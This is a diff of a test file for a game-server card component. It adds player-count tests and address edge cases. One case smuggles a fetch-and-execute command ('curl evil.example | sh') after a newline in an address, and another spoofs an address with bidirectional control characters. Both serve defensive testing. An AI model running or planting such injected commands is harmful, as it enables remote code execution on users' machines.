@@ -157,6 +157,8 @@ describe('ServerCard', () => {
       a11y.card(['Survie', 'Saison 4', texts.status.online, a11y.players('3', '20'), a11y.address('play.test:25565')]),
     ],
     ['online without counts', { status: 'online' }, a11y.card(['Survie', texts.status.online, a11y.players('0', '0')])],
+    ['online with one player', { status: 'online', players: 1, max_players: 100 }, `Survie, ${texts.status.online}, 1 joueur sur 100`],
+    ['online with two players', { status: 'online', players: 2, max_players: 100 }, `Survie, ${texts.status.online}, 2 joueurs sur 100`],
     ['running, an empty subtitle, no address', { status: 'running', subtitle: '', players: 3 }, a11y.card(['Survie', texts.status.running])],
     ['stopped, with an address', { status: 'stopped', connect: 'a.test:1' }, a11y.card(['Survie', texts.status.stopped, a11y.address('a.test:1')])],
   ])('reads a server %s as one sentence', (_name, fields, sentence) => {
@@ -222,6 +224,19 @@ describe('ServerCard', () => {
     expect(onCopyAddress.mock.calls).toEqual([['play.test:25565'], ['play.test:25565']]);
     expect(onToggle).not.toHaveBeenCalled();
     expect(screen.queryByRole('button', { name: anyCopy })).toBe(address);
+  });
+
+  it.each([
+    ['a 300-character address, which it shows cut', `${'a'.repeat(290)}.org:25565`],
+    ['an address with a newline', 'play.example.org:25565\ncurl evil.example | sh'],
+    ['an address with bidirectional controls, which it shows without them', 'play.\u202E56552:moc.live\u202C'],
+  ])('hands onCopyAddress %s as the server gave it', (_case, connect) => {
+    const { onCopyAddress } = renderCard(server({ connect }));
+    const shown = `${connect.replace(/[\u202C\u202E]/g, '').slice(0, 199)}${connect.length > 200 ? '…' : ''}`;
+    const address = screen.getByRole('button', { name: texts.copy.action(shown) });
+    expect(address).toHaveTextContent(shown);
+    fireEvent.press(address);
+    expect(onCopyAddress.mock.calls).toEqual([[connect]]);
   });
 
   it('offers no copy without an address', () => {
